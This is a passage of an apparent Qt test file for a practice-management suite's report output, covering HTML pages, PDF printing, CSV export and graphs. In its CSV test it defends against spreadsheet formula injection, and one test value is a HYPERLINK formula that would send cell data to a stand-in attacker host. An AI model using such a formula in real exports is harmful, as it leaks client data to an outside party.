// What the report writer makes of a report list: the viewer's HTML pages and their printing to
// PDF (read back with pdftotext), the CSV file byte for byte, and the graph drawn into images.
#include <QtTest>

#include <QImage>
#include <QPainter>
#include <QPrinter>
#include <QProcess>
#include <QTemporaryDir>
#include <QTextBlock>
#include <QTextDocument>
#include <QTextEdit>
#include <QTextLayout>

#include <sys/resource.h>
#include <csignal>

#include "filefaults.h"
#include "ovlistitem.h"
#include "ovrichtext.h"
#include "plot.h"
#include "reportcsv.h"
#include "reportfixture.h"
#include "reporthtml.h"
#include "utility.h"

using namespace ReportFixture;

namespace {
// A report of n rows "Row 1" ... with an amount column.
ReportSheet numbered(int n)
{
    ReportSheet sheet;
    sheet.reset();
    sheet.setColumn(0, QStringLiteral("Item"), 200);
    sheet.setColumn(1, QStringLiteral("Amount"), 80, Qt::AlignRight);
    for (int i = 1; i <= n; ++i) {
        sheet.addRow();
        sheet.setCell(0, QStringLiteral("Row %1").arg(i));
        sheet.setCell(1, QStringLiteral("%1.00").arg(i));
    }
    // The paging and print tests read a row's number as its position, so insertion order has to
    // hold. Sorted as text, "Row 10" would come before "Row 2".
    sheet.setSorting(ReportSheet::SortingOff);
    return sheet;
}

QString pdfText(const QString& path)
{
    // "-" sends the text to standard output, and -layout keeps the cells of a row on one line. If
    // the tool is missing, the result is an empty string and not an error, so the tests that check
    // a row is absent also check that others are present.
    QProcess p;
    p.start(QStringLiteral("pdftotext"), {QStringLiteral("-layout"), path, QStringLiteral("-")});
    p.waitForFinished(30000);
    return QString::fromUtf8(p.readAllStandardOutput());
}

int pdfPages(const QString& path, QString* size = nullptr)
{
    QProcess p;
    p.start(QStringLiteral("pdfinfo"), {path});
    p.waitForFinished(30000);
    const QString info = QString::fromUtf8(p.readAllStandardOutput());
    // -1 remains when pdfinfo prints no "Pages:" line, for example because the file does not
    // exist, and so differs from every page count the tests expect. The offsets 10 and 6 below are
    // the lengths of "Page size:" and "Pages:".
    int pages = -1;
    for (const QString& line : info.split(QLatin1Char('\n'))) {
        if (size && line.startsWith(QLatin1String("Page size:")))
            *size = line.mid(10).trimmed();
        if (line.startsWith(QLatin1String("Pages:")))
            pages = line.mid(6).trimmed().toInt();
    }
    return pages;
}

// Print dialogs answered with a PDF file and, when from > 0, a page range.
void printTo(const QString& path, int from = 0, int to = 0, bool accept = true)
{
    // The responder runs later, when the code under test opens its dialog, so it captures path,
    // range and answer by value. Dialogs of other kinds get an invalid QVariant. With accept false
    // the printer is still set up in full and only the answer is a refusal.
    DialogSeam::setResponder([=](DialogSeam::Record& r) -> QVariant {
        if (r.kind != QLatin1String("print"))
            return QVariant();
        // Print to a PDF file, as the dialog's file printer does (the page set-up kept).
        const QPageLayout layout = r.printer->pageLayout();
        r.printer->setOutputFormat(QPrinter::PdfFormat);
        // A change of output format gives the printer another print engine, so the layout read
        // before it is set again afterwards. The landscape check depends on the orientation coming
        // through.
        r.printer->setPageLayout(layout);
        r.printer->setOutputFileName(path);
        // With from at 0 the print range is left as it was, which the callers use for "all pages".
        // Page numbers count from 1 here, while the report page counts its own from 0.
        if (from > 0) {
            r.printer->setPrintRange(QPrinter::PageRange);
            r.printer->setFromTo(from, to);
        }
        return accept;
    });
}

QImage drawn(Plot& plot, const QSize& size = QSize(800, 600))
{
    // A new QImage holds undefined pixels, so it is filled with white before drawing. The pixel
    // checks would otherwise match leftovers in memory. The painter is ended before the image is
    // handed out.
    QImage image(size, QImage::Format_RGB32);
    image.fill(Qt::white);
    QPainter painter(&image);
    plot.redraw(&painter);
    painter.end();
    return image;
}

// The rows of a column x of an image in the given colour, from y0 to y1.
QList<int> rowsOf(const QImage& image, int x, QRgb colour, int y0, int y1)
{
    // The result is in ascending order, y1 is included and rows past the image's height are
    // skipped. The mask drops the alpha byte, and the match is exact, so pixels blended with the
    // background at a line's edge do not count.
    QList<int> ys;
    for (int y = y0; y <= y1 && y < image.height(); ++y) {
        if ((image.pixel(x, y) & 0xffffff) == (colour & 0xffffff))
            ys << y;
    }
    return ys;
}
} // namespace

// QtTest runs init and cleanup around each test function and each of its data rows, so every run
// gets a new database. The folder dir is shared by the whole object, so a file name used in one
// test is visible to the others.
class TstReportOutput : public QObject
{
    Q_OBJECT

private slots:
    // The Utility object over a SQLite file of the schema (no server needed).
    void init()
    {
        db = std::make_unique<TestDb>();
        CLIENTDOC_START(*db, TestDb::SQLite);
        // Dialogs are answered from the queue or by the responder from here on; a real one would
        // wait for a user and stall the run.
        DialogSeam::setScripted(true);
        QVERIFY(dir.isValid());
    }
    void cleanup()
    {
        // The fixture was started on *db, so it has to let go before the database object is
        // destroyed.
        ClientDocFixture::release();
        db.reset();
    }

    // ---- the viewer's pages ----

    void pageHtml()
    {
        Host host;
        ReportSheet sheet;
        sheet.reset();
        sheet.setColumn(0, QStringLiteral("Client"), 200);
        sheet.setColumn(1, QStringLiteral("Acc No."), 80, Qt::AlignRight);
        sheet.setColumn(3, QStringLiteral("Notes"), 120, Qt::AlignHCenter);
        // The row added with 2 is expected with the background #FFCCCC, the one added with 1 as a
        // plain row.
        sheet.addRow(2);
        sheet.setCell(0, QStringLiteral("<b>Smith & Co"));
        sheet.setCell(1, QStringLiteral("10"));
        // Column 2 never gets a header through setColumn, so this text must be nowhere in the page
        // and the column takes no share of the width.
        sheet.setCell(2, QStringLiteral("hidden text"));
        sheet.setCell(3, QStringLiteral("first line\nsecond line"));
        sheet.addRow(1);
        sheet.setCell(0, QStringLiteral("Łódź Kennels"));
        sheet.setCell(1, QStringLiteral("11"));
        sheet.fill(host.list);
        host.practice->setText(QStringLiteral("Hillside \"Vets\" <Main>"));
        // The index picks the report whose name stands in the title, here "Client Debt/Credit";
        // the extension set below is appended to that name with its ampersand escaped.
        host.combo->setCurrentIndex(14);
        host.start->setDate(QDate(2021, 3, 3));
        host.page->reportTitleExt = QStringLiteral(" (A&B )");
        // The shown columns are 200, 80 and 120 wide, 400 in all, which gives 50%, 20% and 30%.
        // Markup characters in cells and practice name come out as entities, a line break in a
        // cell as <br>. The second row has no note but still gets an empty cell, so its columns
        // stay aligned.
        QCOMPARE(
            host.page->tableViewLoad(),
            QStringLiteral(
                "<center><h2>Clinova<br>Hillside &quot;Vets&quot; &lt;Main&gt;<br>Client Debt/Credit (A&amp;B ) - Wed Mar 3 2021"
                "</h2></center><table BORDER=0 CELLSPACING=0 CELLPADDING=0 WIDTH=\"100%\"><tr>"
                "<th align=auto width=50% style=\"white-space:nowrap\"><b>Client</b></th>"
                "<th align=right width=20% style=\"white-space:nowrap\"><b>Acc No.</b></th>"
                "<th align=center width=30% style=\"white-space:nowrap\"><b>Notes</b></th></tr>"
                "<tr BGCOLOR=\"#FFCCCC\"><td align=auto>&lt;b&gt;Smith &amp; Co</td><td align=right>10</td>"
                "<td align=center>first line<br>second line</td></tr>"
                "<tr><td align=auto>Łódź Kennels</td><td align=right>11</td><td align=center></td></tr></table>"));
        // The viewer takes the page as text, so the Polish letters show.
        host.page->printQuery();
        QVERIFY(host.page->tableView->view->toPlainText().contains(QStringLiteral("Łódź Kennels")));
        // Plain text holding a literal "<b>" shows that the viewer took the escaped cell as text
        // and not as bold markup.
        QVERIFY(host.page->tableView->view->toPlainText().contains(QStringLiteral("<b>Smith & Co")));
    }

    // The report list sorts its rows as every list of the suite does (OvListItem's order):
    // by value where both cells are numbers, numbers first in both directions, then texts.
    void listOrder()
    {
        // The mix covers equal numbers written differently (9.50 and 9.5), a negative, an empty
        // cell, plain texts and a totals label.
        const QStringList cells{QStringLiteral("10"),    QStringLiteral("9.50"), QStringLiteral("Smith"), QString(),
                                QStringLiteral("-3.00"), QStringLiteral("100"),  QStringLiteral("able"),  QStringLiteral("9.5"),
                                QStringLiteral("zzz- Totals"), QStringLiteral("0")};
        ReportSheet sheet;
        sheet.reset();
        sheet.setColumn(0, QStringLiteral("Row"), 50);
        sheet.setColumn(1, QStringLiteral("Value"), 50);
        QTreeWidget reference;
        reference.setColumnCount(2);
        for (int i = 0; i < cells.size(); ++i) {
            sheet.addRow();
            sheet.setCell(0, QString::number(i));
            sheet.setCell(1, cells.at(i));
            // The same cells go into a list of OvListItem rows, which serves as the yardstick.
            // Column 0 holds the row number, so the comparison also shows the order of rows whose
            // values are equal.
            auto* item = new OvListItem(&reference);
            item->setText(0, QString::number(i));
            item->setText(1, cells.at(i));
        }
        QTreeWidget list;
        ReportSheet::prepareList(&list);
        ReportSheet::sortByFirstFigure(&list);
        sheet.fill(&list);
        // The descending sort starts from the ascending result in both lists, so rows of equal
        // value enter it in the same order.
        for (Qt::SortOrder order : {Qt::AscendingOrder, Qt::DescendingOrder}) {
            list.sortItems(1, order);
            reference.sortItems(1, order);
            QCOMPARE(column(&list, 0), column(&reference, 0));
        }
        list.sortItems(1, Qt::AscendingOrder);
        // Order by value puts 9.5 before 10 and 100, where text order would put 100 first. 9.50
        // and 9.5 are equal and keep the order in which they were added.
        QCOMPARE(column(&list, 1).mid(0, 6), (QStringList{QStringLiteral("-3.00"), QStringLiteral("0"), QStringLiteral("9.50"),
                                                           QStringLiteral("9.5"), QStringLiteral("10"), QStringLiteral("100")}));
        // A cell changed after a sort sorts by its new text.
        list.topLevelItem(0)->setText(1, QStringLiteral("1000"));
        // The changed item was -3.00 at the top. As 1000 it has to move behind 100, which would
        // fail if the sort still used a key kept from the earlier one.
        list.sortItems(1, Qt::AscendingOrder);
        QCOMPARE(column(&list, 1).mid(0, 6), (QStringList{QStringLiteral("0"), QStringLiteral("9.50"), QStringLiteral("9.5"),
                                                           QStringLiteral("10"), QStringLiteral("100"), QStringLiteral("1000")}));
    }

    void shares()
    {
        // The widths add up to 780. 200 of them are 25.6%, given as 25, and 300 are 38.5%, given
        // as 38: shares are cut to whole numbers, so their sum can stay below 100 (here 98).
        QCOMPARE(ReportHtml::shares({200, 80, 80, 300, 120}), (QList<int>{25, 10, 10, 38, 15}));
        // With no width at all there is nothing to divide by, so the columns share the page
        // equally: 100/4 is 25, and 100/3 is cut to 33.
        QCOMPARE(ReportHtml::shares({0, 0, 0, 0}), (QList<int>{25, 25, 25, 25}));
        QCOMPARE(ReportHtml::shares({0, 0, 0}), (QList<int>{33, 33, 33}));
    }

    // The page of a daily report in the viewer: every header on one line, none broken inside
    // its date ("2026-12-2" over "3"), the description's too.
    void headersOnOneLine()
    {
        Host host;
        ReportSheet sheet;
        sheet.reset();
        // The widths add up to 690, so the description gets 39% and each date column 10%, which is
        // narrow enough for a date to break at its hyphens if wrapping were allowed.
        sheet.setColumn(0, QStringLiteral("Description"), 270);
        for (int i = 0; i < 6; ++i)
            sheet.setColumn(1 + i, QStringLiteral("2026-12-2%1").arg(3 + i), 70, Qt::AlignRight);
        sheet.addRow();
        sheet.setCell(0, QStringLiteral("Dog Food 5kg"));
        for (int i = 1; i <= 6; ++i)
            sheet.setCell(i, QStringLiteral("1.00"));
        sheet.fill(host.list);
        host.print->click();
        QTextDocument* shown = host.page->tableView->view->document();
        // QTextDocument does its layout on demand. Without this call a block could still report no
        // lines.
        shown->size(); // laid out at the viewer's width
        QStringList broken;
        int headers = 0;
        // Each table cell is a text block of its own, so the loop meets the title, the headers and
        // the cells of the row. The filter keeps the headers only.
        for (QTextBlock block = shown->begin(); block.isValid(); block = block.next()) {
            const QString text = block.text();
            if (text != QLatin1String("Description") && !text.startsWith(QLatin1String("2026-12-")))
                continue;
            ++headers;
            if (block.layout()->lineCount() != 1)
                broken << text;
        }
        // One description and six dates. The count matters because a filter that matched nothing
        // would leave the list of broken headers empty and let the next check pass.
        QCOMPARE(headers, 7);
        QCOMPARE(broken, QStringList());
    }

    void paging_data()
    {
        // lastPage counts from 0 and a page holds 82 rows. 82 rows still fit page 0, the 83rd
        // opens page 1, 164 fill two pages exactly and the 165th opens page 2. A report without
        // rows still has its page 0.
        QTest::addColumn<int>("rows");
        QTest::addColumn<int>("lastPage");
        QTest::newRow("none") << 0 << 0;
        QTest::newRow("82") << 82 << 0;
        QTest::newRow("83") << 83 << 1;
        QTest::newRow("164") << 164 << 1;
        QTest::newRow("165") << 165 << 2;
    }
    void paging()
    {
        QFETCH(int, rows);
        QFETCH(int, lastPage);
        Host host;
        numbered(rows).fill(host.list);
        host.print->click();
        OvRichText* viewer = host.page->tableView;
        QCOMPARE(host.page->maxTablePage, lastPage);
        QCOMPARE(host.page->currentTablePage, 0);
        QVERIFY(viewer->isVisible());
        QVERIFY(!viewer->prev_pb->isEnabled());
        QCOMPARE(viewer->next_pb->isEnabled(), lastPage > 0);
        // The amount column is 80 of 280 wide, 28.6%, cut to 28.
        QVERIFY(viewer->text().contains(
            QStringLiteral("<th align=right width=28% style=\"white-space:nowrap\"><b>Amount</b></th>")));
        // One "<tr>" belongs to the header line and is taken off. The count works because rows
        // added without a number have no background; a coloured row starts with "<tr BGCOLOR" and
        // would be missed.
        QCOMPARE(viewer->text().count(QStringLiteral("<tr>")) - 1, std::min(rows, 82));
        // The checks below need a second page, so the cases with 83, 164 and 165 rows go on and
        // the others end here.
        if (lastPage == 0)
            return;
        viewer->next_pb->click();
        QCOMPARE(host.page->currentTablePage, 1);
        QVERIFY(viewer->prev_pb->isEnabled());
        QVERIFY(viewer->text().contains(QStringLiteral("<td align=auto>Row 83</td>")));
        QVERIFY(!viewer->text().contains(QStringLiteral("<td align=auto>Row 82</td>")));
        viewer->prev_pb->click();
        viewer->prev_pb->click(); // already on the first page
        // A second step back must leave the number at 0 and not take it to -1.
        QCOMPARE(host.page->currentTablePage, 0);
        settings->setValue(QStringLiteral("/Admin/QueryPrintLines"), 0); // no page length: the default
        QCOMPARE(ReportHtml::linesPerPage(), 82);
    }

    void printAll()
    {
        Host host;
        // 200 rows make three pages: 1 to 82, 83 to 164 and 165 to 200.
        numbered(200).fill(host.list);
        host.print->click();
        OvRichText* viewer = host.page->tableView;
        // The job is started from the second page. From the first one, a viewer that jumped back
        // to the start after printing would look the same as one that kept its place.
        viewer->next_pb->click();
        const QString shown = viewer->text();
        const QString pdf = dir.filePath(QStringLiteral("all.pdf"));
        // The dialog's range counts from 1, so pages 2 to 3 are rows 83 to 200.
        printTo(pdf, 2, 3);
        viewer->printAll_pb->click();
        QCOMPARE(DialogSeam::last().kind, QStringLiteral("print"));
        QCOMPARE(pdfPages(pdf), 2);
        const QString text = pdfText(pdf);
        for (int i = 83; i <= 200; ++i)
            QVERIFY2(text.contains(QRegularExpression(QStringLiteral("\\bRow %1\\b").arg(i))), qPrintable(QString::number(i)));
        QVERIFY(!text.contains(QRegularExpression(QStringLiteral("\\bRow 82\\b"))));
        // The title is repeated on every printed page and its first word occurs once in it, so the
        // count equals the number of pages.
        QCOMPARE(text.count(QStringLiteral("Clinova")), 2);
        // Once the job ends the viewer has to be as it was before: no longer printing, on the same
        // page and with the same text.
        QVERIFY(!viewer->printing());
        QCOMPARE(host.page->currentTablePage, 1);
        QCOMPARE(viewer->text(), shown);

        // Every page: three sheets; a range past the end: the job still ends.
        const QString every = dir.filePath(QStringLiteral("every.pdf"));
        printTo(every);
        viewer->printAll_pb->click();
        QCOMPARE(pdfPages(every), 3);
        const QString past = dir.filePath(QStringLiteral("past.pdf"));
        // Only page 3 exists in the range 3 to 9, so one sheet with rows 165 to 200 is expected.
        printTo(past, 3, 9);
        viewer->printAll_pb->click();
        QCOMPARE(pdfPages(past), 1);
        QVERIFY(!viewer->printing());

        // Cancelled: nothing printed, the page and its number stay.
        const QString none = dir.filePath(QStringLiteral("none.pdf"));
        // The responder still gives the printer this file name and only then refuses, so a missing
        // file shows that the refusal was heeded.
        printTo(none, 0, 0, false);
        viewer->printAll_pb->click();
        QVERIFY(!QFile::exists(none));
        QCOMPARE(host.page->currentTablePage, 1);
        QCOMPARE(viewer->text(), shown);
        // The same refusal answers the button for the single page, which has to leave no file
        // either.
        viewer->print_pb->click();
        QVERIFY(!QFile::exists(none));
    }

    void printShownPage()
    {
        Host host;
        // 100 rows make two pages, so printing just the shown one has to stop at row 82.
        numbered(100).fill(host.list);
        settings->setValue(QStringLiteral("/Global/TextColor"), QStringLiteral("#ff0000"));
        host.print->click();
        const QString pdf = dir.filePath(QStringLiteral("one.pdf"));
        printTo(pdf);
        host.page->tableView->print_pb->click();
        QCOMPARE(pdfPages(pdf), 1);
        const QString text = pdfText(pdf);
        // The word boundary keeps "Row 1" from matching "Row 10" or "Row 100".
        QVERIFY(text.contains(QRegularExpression(QStringLiteral("\\bRow 1\\b"))));
        QVERIFY(text.contains(QRegularExpression(QStringLiteral("\\bRow 82\\b"))));
        QVERIFY(!text.contains(QRegularExpression(QStringLiteral("\\bRow 83\\b"))));
        // The text is printed in the text colour of the settings.
        QProcess render;
        // 40 dots per inch are enough to judge colour and keep the pixel loop short. pdftoppm
        // appends the page number to the given prefix, so the single page becomes one-1.png.
        render.start(QStringLiteral("pdftoppm"), {QStringLiteral("-r"), QStringLiteral("40"), QStringLiteral("-png"), pdf,
                                                  dir.filePath(QStringLiteral("one"))});
        QVERIFY(render.waitForFinished(30000));
        QImage page(dir.filePath(QStringLiteral("one-1.png")));
        QVERIFY(!page.isNull());
        int red = 0;
        int black = 0;
        for (int y = 0; y < page.height(); ++y) {
            for (int x = 0; x < page.width(); ++x) {
                const QColor c = page.pixelColor(x, y);
                // Small letters at this resolution blend with the white paper, so the limits are
                // loose. A pixel of (255, 90, 90) counts as red, while a paler (255, 180, 180)
                // counts as neither red nor black.
                if (c.red() > 150 && c.green() < 100 && c.blue() < 100)
                    ++red;
                if (c.red() < 60 && c.green() < 60 && c.blue() < 60)
                    ++black;
            }
        }
        // The fixed minimum rules out an empty page, where 0 red against 0 black would say
        // nothing. The comparison after it allows some dark pixels as long as red prevails.
        QVERIFY(red > 50);
        QVERIFY(red > black);
    }

    // ---- the CSV file ----

    void csv()
    {
        Host host;
        ReportSheet sheet;
        sheet.reset();
        sheet.setColumn(0, QStringLiteral("Name"), 100);
        sheet.setColumn(1, QStringLiteral("Amount \"net\""), 70, Qt::AlignRight);
        sheet.setColumn(2, QStringLiteral("Note"), 100);
        // The cells cover what the file has to handle: a plain number, one with a thousands comma,
        // an empty cell, a quote inside a text and letters outside ASCII.
        const QStringList cells[] = {{QStringLiteral("Tom"), QStringLiteral("1.00"), QStringLiteral("x")},
                                     {QStringLiteral("Rex"), QStringLiteral("12.50"), QString()},
                                     {QStringLiteral("Ann"), QStringLiteral("3.00"), QStringLiteral("y")},
                                     {QStringLiteral("Bo"), QStringLiteral("4.00"), QStringLiteral("z")},
                                     {QStringLiteral("a\"b"), QStringLiteral("1,234.50"), QStringLiteral("Łódź")},
                                     {QStringLiteral("Cy"), QStringLiteral("6.00"), QStringLiteral("w")}};
        for (const QStringList& row : cells) {
            sheet.addRow();
            for (int i = 0; i < 3; ++i)
                sheet.setCell(i, row.at(i));
        }
        // The selection below goes by position (items 1 and 4), so the rows must stay as added.
        sheet.setSorting(ReportSheet::SortingOff);
        sheet.fill(host.list);

        // Nothing selected: the warning, no file dialog.
        host.exportButton->click();
        QCOMPARE(DialogSeam::history().size(), 1);
        QCOMPARE(DialogSeam::last().caption, QStringLiteral("Export Results"));
        QCOMPARE(DialogSeam::last().text, QStringLiteral("You must highlight entries to export"));

        // Rows 2 and 5 selected, row 3 current but not selected.
        host.list->setCurrentItem(host.list->topLevelItem(2), 0, QItemSelectionModel::NoUpdate);
        host.list->topLevelItem(1)->setSelected(true);
        host.list->topLevelItem(4)->setSelected(true);
        const QString path = dir.filePath(QStringLiteral("out"));
        // Clearing the history lets the next count cover this export alone: the save dialog is the
        // one entry, so no message follows a successful export.
        DialogSeam::clearHistory();
        DialogSeam::queue(path);
        host.exportButton->click();
        QCOMPARE(DialogSeam::history().size(), 1);
        QCOMPARE(DialogSeam::last().kind, QStringLiteral("save"));
        QCOMPARE(DialogSeam::last().text, QStringLiteral("*.csv")); // the filter
        QCOMPARE(DialogSeam::last().value, QString());             // no start folder
        QFile file(path + QStringLiteral(".csv"));
        QVERIFY(file.open(QIODevice::ReadOnly));
        // Headers and texts are quoted with inner quotes doubled, and an empty cell becomes "".
        // 12.50 is written bare, but 1,234.50 needs quotes because its comma would split it in
        // two. Lines end in a single line feed and the bytes are UTF-8 without a byte order mark.
        QCOMPARE(file.readAll(), QStringLiteral("\"Name\",\"Amount \"\"net\"\"\",\"Note\"\n"
                                                "\"Rex\",12.50,\"\"\n"
                                                "\"a\"\"b\",\"1,234.50\",\"Łódź\"\n")
                                     .toUtf8());
        file.close();

        // A name ending in .CSV stays; an existing file is replaced.
        const QString upper = dir.filePath(QStringLiteral("OUT.CSV"));
        DialogSeam::queue(upper);
        host.exportButton->click();
        QVERIFY(QFile::exists(upper));
        // The ending is compared without regard to case, so no second one is added.
        QVERIFY(!QFile::exists(upper + QStringLiteral(".csv")));
        QCOMPARE(ReportCsv::fileName(QStringLiteral("a.Csv")), QStringLiteral("a.Csv"));

        // Cancelled, and a file that cannot be made.
        DialogSeam::queue(QString());
        // An empty name is what a Qt file dialog returns when the user cancels.
        host.exportButton->click();
        QCOMPARE(DialogSeam::last().caption, QStringLiteral("Export Results"));
        QCOMPARE(DialogSeam::last().text, QStringLiteral("Operation cancelled"));
        // The parent folders do not exist, so the file cannot be created there.
        const QString nowhere = dir.filePath(QStringLiteral("no/such/folder/x.csv"));
        DialogSeam::queue(nowhere);
        host.exportButton->click();
        QCOMPARE(DialogSeam::last().caption, QStringLiteral("Clinova"));
        QCOMPARE(DialogSeam::last().text, QStringLiteral("Can't create %1").arg(nowhere));
    }

    void csvWriteFails()
    {
        // A write that fails once the file is open (a full disk, here a file-size limit): the
        // error, and no file at all.
        Host host;
        ReportSheet sheet;
        sheet.reset();
        sheet.setColumn(0, QStringLiteral("Text"), 100);
        sheet.addRow();
        // 64 KiB is sixteen times the limit set below, so the text cannot fit, whatever part of it
        // is written first.
        sheet.setCell(0, QString(64 * 1024, QLatin1Char('x')));
        sheet.fill(host.list);
        host.list->setCurrentItem(host.list->topLevelItem(0));
        host.list->topLevelItem(0)->setSelected(true);
        // A folder of its own lets the test count what is left behind without meeting files of
        // other tests.
        QTemporaryDir small;
        const QString path = small.filePath(QStringLiteral("big.csv"));
        DialogSeam::queue(path);
        // By default, exceeding the file-size limit raises SIGXFSZ, which ends the process.
        // Ignored, the signal gives way to a failed write, the case to be tested.
        std::signal(SIGXFSZ, SIG_IGN);
        rlimit saved;
        getrlimit(RLIMIT_FSIZE, &saved);
        rlimit limited = saved;
        // Just the soft limit is lowered. The hard one stays, so the process may raise the soft
        // limit again without special rights.
        limited.rlim_cur = 4096;
        setrlimit(RLIMIT_FSIZE, &limited);
        host.exportButton->click();
        // The limit is lifted before any check: a failing QCOMPARE returns at once, and the limit
        // would then hold for the rest of the process, its other tests and their files included.
        setrlimit(RLIMIT_FSIZE, &saved);
        QCOMPARE(DialogSeam::last().text, QStringLiteral("Can't create %1").arg(path));
        // Hidden files are counted too, so a temporary file with a leading dot would also be
        // noticed.
        QCOMPARE(QDir(small.path()).entryList(QDir::Files | QDir::Hidden).size(), 0);
    }

    void csvFormulas()
    {
        // Text typed into a client's fields ("=HYPERLINK(...)" as an ID number) reaches the
        // export as text: read back as a spreadsheet splits it, no cell is a formula, the
        // suite's own numbers (negative amounts included) stay numbers.
        Host host;
        ReportSheet sheet;
        sheet.reset();
        sheet.setColumn(0, QStringLiteral("Name"), 100);
        sheet.setColumn(1, QStringLiteral("ID"), 100);
        sheet.setColumn(2, QStringLiteral("Balance"), 70, Qt::AlignRight);
        const QString link = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")");
        // The texts begin with each of =, @, +, -, tab and carriage return. The one with ","
        // inside starts harmlessly, but unless its quotes are doubled it would split and leave
        // "=1+1" as a cell of its own.
        const QStringList cells[] = {{QStringLiteral("Smith"), link, QStringLiteral("-12.50")},
                                     {QStringLiteral("@SUM(A1:A2)"), QStringLiteral("+27825550101"), QStringLiteral("-1,234.50")},
                                     {QStringLiteral("-Jones"), QStringLiteral("\t=1+1"), QStringLiteral("7.00")},
                                     {QStringLiteral("x\",\"=1+1"), QStringLiteral("\r=2"), QStringLiteral("+5")}};
        for (const QStringList& row : cells) {
            sheet.addRow();
            for (int i = 0; i < 3; ++i)
                sheet.setCell(i, row.at(i));
        }
        sheet.setSorting(ReportSheet::SortingOff);
        sheet.fill(host.list);
        host.list->setCurrentItem(host.list->topLevelItem(0));
        for (int i = 0; i < 4; ++i)
            host.list->topLevelItem(i)->setSelected(true);
        const QString path = dir.filePath(QStringLiteral("clients.csv"));
        DialogSeam::queue(path);
        host.exportButton->click();
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QString text = QString::fromUtf8(file.readAll());
        // Splitting the text back into cells tests what a reader of the file gets, independent of
        // the quoting. Five rows are the header and the four clients.
        const QList<QStringList> rows = FileFaults::splitCsv(text);
        QCOMPARE(rows.size(), 5);
        const QList<QStringList> expected{{QStringLiteral("Name"), QStringLiteral("ID"), QStringLiteral("Balance")},
                                          {QStringLiteral("Smith"), QLatin1Char('\'') + link, QStringLiteral("-12.50")},
                                          {QStringLiteral("'@SUM(A1:A2)"), QStringLiteral("'+27825550101"), QStringLiteral("-1,234.50")},
                                          {QStringLiteral("'-Jones"), QStringLiteral("'\t=1+1"), QStringLiteral("7.00")},
                                          {QStringLiteral("x\",\"=1+1"), QStringLiteral("'\r=2"), QStringLiteral("'+5")}};
        // An apostrophe goes in front of a text that would start a formula. -12.50 and -1,234.50
        // keep their form as amounts, whereas +5 is not written the way the suite writes numbers
        // and gets the apostrophe.
        QCOMPARE(rows, expected);
        for (const QStringList& row : rows)
            for (const QString& cell : row)
                QVERIFY2(!FileFaults::isFormula(cell), qPrintable(cell));
        // The negative amount is written bare, as a number.
        QVERIFY2(text.contains(QStringLiteral(",-12.50\n")), qPrintable(text));
    }

    void csvColumns()
    {
        // Column 0 without a header: the header line begins with a comma, the lines are empty.
        QTreeWidget list;
        ReportSheet::prepareList(&list);
        ReportSheet sheet;
        sheet.reset();
        sheet.setColumn(1, QStringLiteral("Amount"), 70);
        sheet.addRow();
        sheet.setCell(0, QStringLiteral("ghost"));
        sheet.setCell(1, QStringLiteral("2.00"));
        sheet.fill(&list);
        list.setCurrentItem(list.topLevelItem(0));
        list.topLevelItem(0)->setSelected(true);
        // Neither "ghost" nor 2.00 is written, although column 1 has a header: the selected row
        // leaves just its line end.
        QCOMPARE(ReportCsv::text(&list, utils), QStringLiteral(",\"Amount\"\n\n"));
    }

    // ---- the graph ----

    void axisTop_data()
    {
        // The top is the next step of 1, 2 or 5 times a power of ten: 37 gives 50, 201 gives 500
        // and 1.5 gives 2. A value on a step keeps it, as 200 does. The top is at least 1, so 0.4
        // does not give 0.5, and an empty list gives 1 as well.
        QTest::addColumn<QList<double>>("values");
        QTest::addColumn<double>("top");
        QTest::newRow("37") << QList<double>{1, 37, 2} << 50.0;
        QTest::newRow("200") << QList<double>{200} << 200.0;
        QTest::newRow("201") << QList<double>{201} << 500.0;
        QTest::newRow("0.4") << QList<double>{0.4} << 1.0;
        QTest::newRow("none") << QList<double>{} << 1.0;
        QTest::newRow("1000") << QList<double>{999.5, 1000} << 1000.0;
        QTest::newRow("1.5") << QList<double>{1.5} << 2.0;
    }
    void axisTop()
    {
        QFETCH(QList<double>, values);
        QFETCH(double, top);
        QCOMPARE(Plot::axisTop(values), top);
    }

    void graphFromPage_data()
    {
        QTest::addColumn<QString>("header");
        QTest::addColumn<bool>("daily");
        QTest::addColumn<QDate>("first");
        QTest::addColumn<QString>("firstLabel");
        QTest::addColumn<QString>("lastLabel");
        // The form of the first period's header decides between months and days. Six periods from
        // March end in August; six days from 30 March run over the month's end to 4 April.
        QTest::newRow("monthly") << QStringLiteral("2024-03") << false << QDate(2024, 3, 1) << QStringLiteral("<center>Mar<br>2024</center>")
                                 << QStringLiteral("<center>Aug<br>2024</center>");
        QTest::newRow("daily") << QStringLiteral("2024-03-30") << true << QDate(2024, 3, 30)
                               << QStringLiteral("<center>Sat<br>30 Mar</center>") << QStringLiteral("<center>Thu<br>4 Apr</center>");
    }
    void graphFromPage()
    {
        QFETCH(QString, header);
        QFETCH(bool, daily);
        QFETCH(QDate, first);
        QFETCH(QString, firstLabel);
        QFETCH(QString, lastLabel);
        Host host;
        ReportSheet sheet;
        sheet.reset();
        sheet.setColumn(0, QStringLiteral("Description"), 270);
        // Just the first period has a real date as header. The labels of the later ones must
        // therefore be counted on from it and not read from their own headers.
        for (int i = 1; i <= 6; ++i)
            sheet.setColumn(i, i == 1 ? header : QStringLiteral("p%1").arg(i), 70, Qt::AlignRight);
        const QStringList names{QStringLiteral("Bandage <b>"), QStringLiteral("Collar"), QStringLiteral("Lead")};
        for (int r = 0; r < 3; ++r) {
            sheet.addRow();
            sheet.setCell(0, names.at(r));
            // The value names its cell: row 0 holds 1 to 6 and row 2 holds 21 to 26, so a wrong
            // row or column shows at once in the comparison.
            for (int i = 1; i <= 6; ++i)
                sheet.setCell(i, QString::number(r * 10 + i, 'f', 2));
        }
        sheet.setSorting(ReportSheet::SortingOff);
        sheet.fill(host.list);
        host.combo->setCurrentIndex(0);

        // No current row: the warning.
        host.graph->click();
        QCOMPARE(DialogSeam::last().caption, QStringLiteral("Graph Results"));
        QCOMPARE(DialogSeam::last().text, QStringLiteral("You must highlight entries to chart"));

        // The middle row is current but not selected. Having a current row is enough to avoid the
        // warning, but the graph takes the selected rows, so "Collar" must not appear.
        host.list->setCurrentItem(host.list->topLevelItem(1), 0, QItemSelectionModel::NoUpdate);
        host.list->topLevelItem(0)->setSelected(true);
        host.list->topLevelItem(2)->setSelected(true);
        // The plot is examined while its dialog is being answered, so the values needed later are
        // copied out. setCount starts at -1, which tells "never read" from a graph with no series.
        struct Seen {
            bool shown = false;
            QString title;
            QStringList legends;
